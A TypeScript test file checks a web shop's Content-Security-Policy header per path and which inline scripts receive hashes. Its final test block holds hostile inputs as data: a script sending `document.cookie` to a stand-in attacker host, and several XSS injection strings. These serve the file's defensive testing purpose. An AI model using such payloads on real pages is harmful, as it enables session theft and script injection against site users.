/*
 * Checks which sources the policy header allows on which path, and which inline code gets a hash.
 * One policy, built from a trimmed environment record, serves every path test, and `directive`
 * picks a single directive out of its header. The inline code tests compare `InlineCode` with
 * SHA-256 hashes computed here, then show that scripts of other shapes add nothing to the fixed
 * ones.
 */
import { createHash } from 'node:crypto';
import { describe, expect, it } from 'vitest';

import type { Environment } from '../environments/environment.model';
import { ContentSecurityPolicy, InlineCode } from './content-security-policy';
import { START_UP_LOADER } from './start-up-scripts';

// A deployment's record, trimmed to the addresses the policy reads.
const deployed = {
  apiUrl: 'https://api.kiri.com.br/',
  apiGatewayUrl: 'https://gateway.kiri.com.br/',
  hasura: { endpoint: 'https://catalogo.kiri.com.br/v1/graphql' },
  elasticSearch: { url: 'https://busca.kiri.com.br' },
  firebase: { authDomain: 'kiri-app.firebaseapp.com' },
  emulators: null,
  chatWidget: { scriptUrl: 'https://chat.exemplo.com/widget.js' },
  customerReviews: {
    scriptUrl: 'https://apis.google.com/js/platform.js',
    hosts: ['https://www.google.com'],
  },
  deployment: {
    functionsUrl: 'https://southamerica-east1-kiri.cloudfunctions.net/',
    mediaStoreUrl: 'https://midia.kiri.com.br/',
    stagingBucketUrl: 'https://storage.googleapis.com/kiri-staging/',
    productionBucketUrl: 'https://storage.googleapis.com/kiri/',
    clubStorageUrl: 'https://storage.googleapis.com/kiri/clube/',
    videoPlayerUrl: 'https://player.video.example/video/',
    videoHosts: ['https://player.vimeo.com'],
  },
} as unknown as Environment;

const policy = new ContentSecurityPolicy(deployed, {
  tagManagerOrigin: 'https://www.googletagmanager.com',
  paymentScripts: [
    'https://checkoutshopper-live.adyen.com/sdk/adyen.js',
    'https://sdk.mercadopago.com/js/v2',
  ],
});

/**
 * Undoes the header's joining: `; ` between directives, a space between sources. The space after
 * the name keeps a longer name with the same beginning from matching. A missing directive gives an
 * empty list, so a check that something is absent passes on it as well.
 */
const directive = (header: string, name: string) =>
  header
    .split('; ')
    .find((part) => part.startsWith(`${name} `))
    ?.split(' ')
    .slice(1) ?? [];

describe('Content-Security-Policy', () => {
  it('lets the pages reach the services of the environment record and nothing else', () => {
    const connect = directive(policy.header('/'), 'connect-src');
    expect(connect).toEqual(
      expect.arrayContaining([
        "'self'",
        'https://api.kiri.com.br',
        'https://gateway.kiri.com.br',
        'https://catalogo.kiri.com.br',
        'https://busca.kiri.com.br',
        'https://southamerica-east1-kiri.cloudfunctions.net',
        'https://firestore.googleapis.com',
        'https://identitytoolkit.googleapis.com',
        'https://securetoken.googleapis.com',
      ]),
    );
    // Catches a bare `*` only; the analytics sources do hold wildcards for subdomains.
    expect(connect).not.toContain('*');
    // The sign-in domain stands in the record without a scheme, which the policy adds; the video
    // player's address loses its `/video/` path.
    expect(directive(policy.header('/'), 'frame-src')).toEqual(
      expect.arrayContaining([
        'https://kiri-app.firebaseapp.com',
        'https://player.vimeo.com',
        'https://player.video.example',
      ]),
    );
    // The help centre's chat is also reached by the client's own navigation from any page.
    expect(directive(policy.header('/'), 'script-src')).toContain('https://chat.exemplo.com');
    // Compared as one string, so it also fixes the order of these four. `header` overrides some
    // directives of `base`, but an overridden key keeps its place.
    expect(policy.header('/')).toContain(
      "object-src 'none'; base-uri 'self'; form-action 'self'; frame-ancestors 'none'",
    );
  });

  // The last row only begins like a payment page: a comparison by bare prefix would let the
  // payment scripts run there.
  it.each([
    ['/loja/checkout', true],
    ['/clube/checkout/kiribox', true],
    ['/user-settings/configuracoes/cartoes', true],
    ['/clube/dashboard', true],
    ['/', false],
    ['/loja/collections/cabelos', false],
    ['/loja/checkout-falso', false],
  ])('runs the payment scripts on %s: %s', (path, pays) => {
    const scripts = directive(policy.header(path), 'script-src');
    expect(scripts.includes('https://checkoutshopper-live.adyen.com')).toBe(pays);
    expect(scripts.includes('https://sdk.mercadopago.com')).toBe(pays);
    expect(
      directive(policy.header(path), 'frame-src').includes('https://sdk.mercadopago.com'),
    ).toBe(pays);
  });

  // The club's checkout is a payment page without the survey, so the two conditions must stay
  // separate.
  it.each([
    ['/loja/checkout/o-1/success/x', true],
    ['/loja/checkout', true],
    ['/clube/checkout/kiribox', false],
    ['/loja', false],
  ])('runs the review survey on %s: %s', (path, runs) => {
    const header = policy.header(path);
    expect(directive(header, 'script-src').includes('https://apis.google.com')).toBe(runs);
    expect(directive(header, 'frame-src').includes('https://www.google.com')).toBe(runs);
  });
});

describe('inline code a page may run', () => {
  // A browser hashes the exact text between the tags, so one changed space would give another
  // hash.
  const hash = (text: string) => `'sha256-${createHash('sha256').update(text).digest('base64')}'`;
  const contract = '(()=>{window.__jsaction_bootstrap=function(){}})();';
  const inline = new InlineCode(
    `<html><head><script id="ng-event-dispatch-contract">${contract}</script></head></html>`,
  );
  // Fits the first shape in `PAGE_SCRIPTS`: double quotes, lower-case event names and nothing
  // after the closing `]);`.
  const bootstrap =
    'window.__jsaction_bootstrap(document.body,"ng",["click","submit"],["blur","focus"]);';

  it('names the build’s own scripts, the style sheet swap, the start-up loader and the render’s own calls', () => {
    // Of the three script blocks two are hashed, as the JSON one is data. The `onload` handler is
    // not read from the page; its hash is among the three fixed ones, which makes five in all.
    const page = `<script>${bootstrap}</script><script type="application/json">{"a":1}</script>
      <script>globalThis.__localCloudUrl="http://127.0.0.1:9090";</script>
      <link rel="stylesheet" href="s.css" media="print" onload="this.media='all'">`;
    expect(inline.hashes(page).sort()).toEqual(
      [
        hash(contract),
        hash("this.media='all'"),
        hash(START_UP_LOADER),
        hash(bootstrap),
        hash('globalThis.__localCloudUrl="http://127.0.0.1:9090";'),
      ].sort(),
    );
  });

  it.each([
    [
      'a script of another shape',
      '<script>fetch("https://evil.example/?c="+document.cookie)</script>',
    ],
    ['a bootstrap call with more code', `<script>${bootstrap}alert(1)</script>`],
    ['an event handler', '<img src="x" onerror="alert(1)">'],
    [
      'an address that leaves its string',
      '<script>globalThis.__localCloudUrl="x";alert(1);"";</script>',
    ],
  ])('leaves out %s', (_case, page) => {
    // An empty page yields the fixed hashes alone, so equality means the page added none.
    // `alert(1)` after the bootstrap call breaks the shape's end anchor, and the early closing
    // quote breaks the address shape.
    expect(inline.hashes(page)).toEqual(inline.hashes(''));
  });
});
